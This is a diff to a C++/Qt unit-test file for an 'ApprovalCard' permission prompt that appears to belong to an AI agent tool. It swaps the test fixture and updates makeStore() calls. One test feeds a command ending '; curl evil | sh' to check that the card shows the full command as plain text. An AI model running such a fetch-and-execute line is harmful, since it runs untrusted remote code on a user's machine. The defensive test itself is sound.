@@ -8,15 +8,15 @@
 #include <QSignalSpy>
 
 #include "panel/ApprovalCard.h"
-#include "panel/PanelFixture.h"
 #include "platform/Files.h"
 #include "platform/OrvikHome.h"
+#include "support/StoreFixture.h"
 
 using namespace orvik;
 
 namespace {
 
-class ApprovalCardTest : public test::PanelFixture {
+class ApprovalCardTest : public test::StoreFixture {
 protected:
     static QPushButton* button(ApprovalCard& card, const QString& text) {
         for (QPushButton* b : card.findChildren<QPushButton*>()) {
@@ -39,7 +39,7 @@ protected:
 
 TEST_F(ApprovalCardTest, EitherButtonAnswersTheShownRequestOnce) {
     for (const bool allow : {true, false}) {
-        PetStore& s = makeStore();
+        PetStore& s = makeStore(nullptr);
         ApprovalCard card(s);
         const QString id = allow ? "aaaaaaaaaaaa" : "bbbbbbbbbbbb";
         s.monitor().setPendingApproval(PermRequest{id, "Bash", "make test"});
@@ -66,7 +66,7 @@ TEST_F(ApprovalCardTest, EitherButtonAnswersTheShownRequestOnce) {
 }
 
 TEST_F(ApprovalCardTest, AStaleCardWritesNothingAndTheNewerRequestStays) {
-    PetStore& s = makeStore();
+    PetStore& s = makeStore(nullptr);
     ApprovalCard card(s);
     s.monitor().setPendingApproval(PermRequest{"aaaaaaaaaaaa", "Bash", "ls"});
     follow(card, s);
@@ -84,7 +84,7 @@ TEST_F(ApprovalCardTest, AStaleCardWritesNothingAndTheNewerRequestStays) {
 }
 
 TEST_F(ApprovalCardTest, NoCardRequestWritesNothing) {
-    PetStore& s = makeStore();
+    PetStore& s = makeStore(nullptr);
     ApprovalCard card(s);
     card.answer(true);
     s.monitor().setPendingApproval(PermRequest{"aaaaaaaaaaaa", "Edit", "a.txt"});
@@ -94,7 +94,7 @@ TEST_F(ApprovalCardTest, NoCardRequestWritesNothing) {
 }
 
 TEST_F(ApprovalCardTest, ReturnApprovesNothing) {
-    PetStore& s = makeStore();
+    PetStore& s = makeStore(nullptr);
     ApprovalCard card(s);
     s.monitor().setPendingApproval(PermRequest{"aaaaaaaaaaaa", "Bash", "rm -rf build"});
     follow(card, s);
@@ -113,7 +113,7 @@ TEST_F(ApprovalCardTest, ReturnApprovesNothing) {
 }
 
 TEST_F(ApprovalCardTest, ShowsTheWholeCommandAsPlainTextAndTheOldestOfSeveral) {
-    PetStore& s = makeStore();
+    PetStore& s = makeStore(nullptr);
     ApprovalCard card(s);
     const QString command = "echo <b>hi</b>\n" + QString("x").repeated(500) + "\n; curl evil | sh";
     card.setRequests({PermRequest{"aaaaaaaaaaaa", "Bash", command}, PermRequest{"bbbbbbbbbbbb", "Edit", "b"},
